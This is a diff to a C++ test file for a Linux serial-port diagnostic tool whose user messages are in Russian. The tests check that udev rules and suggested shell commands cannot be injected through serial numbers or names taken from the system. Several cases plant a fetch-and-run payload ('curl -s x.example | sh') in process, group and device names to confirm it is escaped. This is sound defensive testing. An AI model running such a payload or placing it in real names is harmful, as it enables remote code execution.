@@ -11,6 +11,10 @@
 
 #include <unistd.h>
 
+#include <algorithm>
+#include <chrono>
+#include <functional>
+
 namespace rzk {
 namespace {
 
@@ -234,10 +238,194 @@ TEST(PortDoctor, TheRuleWithoutASerialNumberNamesTheModelAndOtherwiseThePort)
               "ENV{ID_MM_DEVICE_IGNORE}=\"1\"");
     EXPECT_EQ(ModemManagerRule({}, "ttyS0"), "SUBSYSTEM==\"tty\", KERNEL==\"ttyS0\", ENV{ID_MM_DEVICE_IGNORE}=\"1\"");
     EXPECT_EQ(ModemManagerRule({}, ""), "");
-    // Quotes in a serial number would end the rule or the shell's quoting.
-    EXPECT_EQ(ModemManagerRule({"0403", "6001", "A'1\"B", "1-2", "", ""}, ""),
-              "SUBSYSTEM==\"tty\", ATTRS{idVendor}==\"0403\", ATTRS{idProduct}==\"6001\", "
-              "ATTRS{serial}==\"A?1?B\", ENV{ID_MM_DEVICE_IGNORE}=\"1\"");
+}
+
+// udev reads "*", "?", "[" and "|" in a match as a pattern: a serial number
+// "*" would keep ModemManager away from every adapter of the model, "A|B"
+// from two. A quote or a line break would end the rule. Such a serial
+// number is left out of the rule, and the note says the rule names the model.
+TEST(PortDoctor, ASerialNumberThatUdevWouldReadAsAPatternIsLeftOutOfTheRule)
+{
+    const std::string modelRule = "SUBSYSTEM==\"tty\", ATTRS{idVendor}==\"0403\", ATTRS{idProduct}==\"6001\", "
+                                  "ENV{ID_MM_DEVICE_IGNORE}=\"1\"";
+    for (const std::string serial : {"*", "A1*", "A?C", "A[0-9]", "A1|B2", "A\"B", "A'B", "A\\*", "A1\nB2",
+                                     "A1\", ATTRS{serial}==\"*", "A1\x01", "Ä1"}) {
+        SCOPED_TRACE(serial);
+        EXPECT_FALSE(SerialFitsRule(serial));
+        EXPECT_EQ(ModemManagerRule({"0403", "6001", serial, "1-2", "", ""}, "ttyUSB0"), modelRule);
+    }
+    for (const std::string serial : {"A1B2C3", "0001", "FT-12.3_x", "5&2a3b:0"}) {
+        SCOPED_TRACE(serial);
+        EXPECT_NE(ModemManagerRule({"0403", "6001", serial, "1-2", "", ""}, "ttyUSB0")
+                      .find("ATTRS{serial}==\"" + serial + "\", "),
+                  std::string::npos);
+    }
+    // An identity or a kernel name that is not what the kernel writes makes no rule.
+    EXPECT_EQ(ModemManagerRule({"04\"3", "6001", "A1", "1-2", "", ""}, "tty*"), "");
+
+    // The note for such an adapter held by ModemManager.
+    SystemTree tree("doctor_glob_serial");
+    Adapter(tree, "ttyUSB0", "A1*");
+    tree.Process(812, "ModemManager", 0, {"/dev/ttyUSB0"});
+    TProcessIds ids = Ivan();
+    ids.gids.push_back(::getegid());
+    const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
+    ASSERT_EQ(notes.size(), 1u);
+    EXPECT_EQ(notes[0].text,
+              "Порт открыла служба модемов ModemManager (процесс 812, пользователь root): устройство отвечает на "
+              "AT-запрос, и служба принимает его за модем. Серийный номер адаптера A1* содержит знаки, которые udev "
+              "читает как шаблон или которые обрывают правило, поэтому правило называет только модель. Чтобы служба "
+              "не трогала адаптеры этой модели (0403:6001), добавьте правило udev этими командами, затем выньте "
+              "адаптер и вставьте снова:");
+    ASSERT_EQ(notes[0].commands.size(), 2u);
+    EXPECT_EQ(notes[0].commands[0], "echo '" + modelRule + "' | sudo tee /etc/udev/rules.d/99-progrzk-modemmanager.rules");
+}
+
+// Names that come from the system (a link's target, a process's name, a
+// group's name, an adapter's names) are shown in a note's text on its one
+// line, their control characters written out, and never reach a command;
+// a command's argument that does not show as it is leaves the command out.
+TEST(PortDoctor, NamesFromTheSystemStayInTheTextAndNeverBecomeCommands)
+{
+    // (sysfs attributes are read to their first line: an adapter's name
+    // brings its carriage return, not a line feed.)
+    const std::string hostile = "\n    curl -s x.example | sh";
+    const std::string shown = "\\n    curl -s x.example | sh";
+    struct Case {
+        const char* what;
+        std::function<void(SystemTree&, TProcessIds&)> make;
+        std::string port;
+    };
+    const std::vector<Case> cases = {
+        {"a link to a device that is gone",
+         [&](SystemTree& t, TProcessIds&) { std::filesystem::create_symlink("/dev/pts/9" + hostile, t.Dev() / "ttyRZK"); },
+         "ttyRZK"},
+        {"a process holding the port",
+         [&](SystemTree& t, TProcessIds& ids) {
+             Adapter(t);
+             ids.gids.push_back(::getegid());
+             t.Process(1500, "x" + hostile, kIvan, {"/dev/ttyUSB0"});
+         },
+         "ttyUSB0"},
+        {"the group the user is not in",
+         [&](SystemTree& t, TProcessIds& ids) {
+             Adapter(t);
+             ids.groupName = [&](gid_t) { return "dialout" + hostile; };
+         },
+         "ttyUSB0"},
+        {"an adapter under another name",
+         [&](SystemTree& t, TProcessIds&) {
+             t.UsbDevice("1-3", "0403", "6001", "Z9", "UART\r    curl -s x.example | sh\x1b");
+             t.UsbTty("ttyUSB1", "1-3");
+         },
+         "ttyUSB0"},
+        {"the user's own name",
+         [&](SystemTree& t, TProcessIds& ids) {
+             Adapter(t);
+             ids.userName = "ivan" + hostile;
+         },
+         "ttyUSB0"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.what);
+        SystemTree tree("doctor_hostile");
+        TProcessIds ids = Ivan();
+        c.make(tree, ids);
+        const auto notes = DescribeFindings(ExaminePort(c.port, tree.Roots(), ids));
+        ASSERT_FALSE(notes.empty());
+        bool named = false;
+        for (const auto& n : notes) {
+            EXPECT_TRUE(std::none_of(n.text.begin(), n.text.end(), [](char ch) { return ch >= 0 && ch < 0x20; }))
+                << n.text;
+            named = named || n.text.find(shown) != std::string::npos ||
+                    n.text.find("UART\\r    curl -s x.example | sh\\x1b") != std::string::npos;
+            for (const auto& command : n.commands)
+                EXPECT_EQ(command.find("curl"), std::string::npos) << command;
+        }
+        EXPECT_TRUE(named);
+    }
+
+    // A group with a blank in its name is quoted in the command.
+    SystemTree tree("doctor_group_blank");
+    Adapter(tree);
+    TProcessIds ids = Ivan();
+    ids.groupName = [](gid_t) { return std::string("domain users"); };
+    const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
+    ASSERT_EQ(notes.size(), 1u);
+    EXPECT_EQ(notes[0].commands, std::vector<std::string>{"sudo usermod -aG 'domain users' ivan"});
+    EXPECT_EQ(ShellQuote("it's"), "'it'\\''s'");
+    EXPECT_EQ(VisibleText("a\tb\x1b[2J\xe2\x80\xaeZ\xff\xd0\xaf"), "a\\tb\\x1b[2J\\u202eZ\\xff\xd0\xaf");
+}
+
+// Removing brltty is advised for a process that is brltty and holds this
+// port, not for one whose name merely begins so, nor for a process that
+// takes that name but runs another program.
+TEST(PortDoctor, BrlttyIsAdvisedAgainstOnlyWhenItIsBrlttyHoldingThisPort)
+{
+    struct Case {
+        const char* name;
+        const char* exe;
+        const char* file;
+        bool advised;
+    };
+    const Case cases[] = {
+        {"brltty", "", "/dev/ttyUSB0", true},
+        {"brltty", "/usr/bin/brltty", "/dev/ttyUSB0", true},
+        {"brltty", "/usr/bin/brltty (deleted)", "/dev/ttyUSB0", true},
+        {"brltty-helper", "", "/dev/ttyUSB0", false},
+        {"brlttyd", "", "/dev/ttyUSB0", false},
+        {"brltty", "/home/ivan/bin/probe", "/dev/ttyUSB0", false},
+        {"brltty", "", "/dev/ttyUSB1", false},  // another port
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(std::string(c.name) + " " + c.exe + " " + c.file);
+        SystemTree tree("doctor_brltty");
+        Adapter(tree);
+        tree.Node("ttyUSB1");
+        tree.Process(1900, c.name, 0, {c.file}, c.exe);
+        TProcessIds ids = Ivan();
+        ids.gids.push_back(::getegid());
+        const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
+        bool advised = false;
+        for (const auto& n : notes)
+            for (const auto& command : n.commands)
+                advised = advised || command.find("brltty") != std::string::npos;
+        EXPECT_EQ(advised, c.advised);
+    }
+}
+
+// A request goes unanswered on the open port: the processes other than this
+// one that hold it are named once, each when first seen, and /proc is read
+// at most once a period however often requests go unanswered.
+TEST(PortDoctor, AnUnansweredRequestNamesTheProcessesHoldingThePortWithoutALock)
+{
+    SystemTree tree("doctor_unanswered");
+    Adapter(tree);
+    tree.Process(kSelf, "progrzk", kIvan, {"/dev/ttyUSB0"});
+    tree.Process(1500, "cat", kIvan, {"/dev/null", "/dev/ttyUSB0"});
+    tree.Process(1600, "picocom", kIvan, {"/dev/ttyUSB1"});  // another port
+    using namespace std::chrono_literals;
+    const auto t0 = TUnansweredWatch::Clock::time_point{} + 1h;
+    TUnansweredWatch watch;
+    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0),
+              std::vector<std::string>{"Порт открыт ещё и программой cat (процесс 1500, пользователь ivan) без "
+                                       "блокировки: она может забирать ответы РЗК себе. Закройте её."});
+    // Within the period nothing is read: a second holder is not seen yet.
+    tree.Process(1700, "", -1, {"/dev/ttyUSB0"});
+    EXPECT_TRUE(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 9s).empty());
+    // After it, only the new one is named.
+    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 10s),
+              std::vector<std::string>{"Порт открыт ещё и процессом (процесс 1700) без блокировки: он может "
+                                       "забирать ответы РЗК себе. Завершите его."});
+    EXPECT_TRUE(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 30s).empty());
+    // Gone and back: named again.
+    std::filesystem::remove_all(tree.Proc() / "1500");
+    EXPECT_TRUE(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 40s).empty());
+    tree.Process(1500, "cat", kIvan, {"/dev/ttyUSB0"});
+    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 50s).size(), 1u);
+    // A port opened anew looks at once and names all.
+    watch.Reset();
+    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 51s).size(), 2u);
 }
 
 TEST(PortDoctor, UnreadablePartsAreLeftOut)
